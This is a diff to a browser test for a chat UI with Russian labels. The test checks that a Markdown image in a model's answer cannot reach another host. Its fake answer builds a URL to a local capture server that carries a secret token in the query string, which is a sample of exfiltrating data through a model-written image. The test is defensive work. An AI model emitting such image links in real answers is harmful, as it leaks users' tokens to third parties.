@@ -18,7 +18,7 @@ before(async () => {
   elsewhere = http.createServer((req, res) => {
     hits.push(req.url);
     res.writeHead(200, { 'Content-Type': 'image/gif' });
-    res.end(Buffer.from('R0lGODlhAQABAAAAACw=', 'base64'));
+    res.end(Buffer.from('R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7', 'base64'));
   });
   await new Promise((resolve) => elsewhere.listen(0, '127.0.0.1', resolve));
 });
@@ -47,17 +47,18 @@ test('a Markdown picture in an answer does not reach another host', async (t) =>
   await page.waitForSelector('.rail');
 
   const leak = `http://127.0.0.1:${elsewhere.address().port}/pixel.gif?d=${encodeURIComponent(program.token)}`;
-  const dot = 'data:image/gif;base64,R0lGODlhAQABAAAAACw=';
+  const dot = 'data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7';
   model.text([`Готово ![итог](${leak}) и ![точка](${dot})`]);
   await page.getByLabel('Сообщение').fill('Покажи итог');
   await page.getByRole('button', { name: 'Отправить' }).click();
   const answer = page.locator('.msg-assistant:not(.streaming) .markdown');
   await answer.locator('img').nth(1).waitFor();
+  // Both pictures are done with, loaded or refused.
+  await page.waitForFunction(() => [...document.querySelectorAll('.markdown img')].every((img) => img.complete));
 
-  // The browser refuses the outside picture; the data: one loads, and the connection stays up.
-  assert.match(await refused, /img-src/);
-  await page.waitForFunction(() => document.querySelectorAll('.markdown img')[1]?.complete);
-  assert.equal(await answer.locator('img').nth(1).evaluate((img) => img.naturalWidth), 1);
+  // The browser refused the outside picture; the data: one shows.
   assert.deepEqual(hits, []);
+  assert.equal(await answer.locator('img').nth(1).evaluate((img) => img.naturalWidth), 1);
+  assert.match(await refused, /img-src/);
   assert.deepEqual(errors, []);
 });
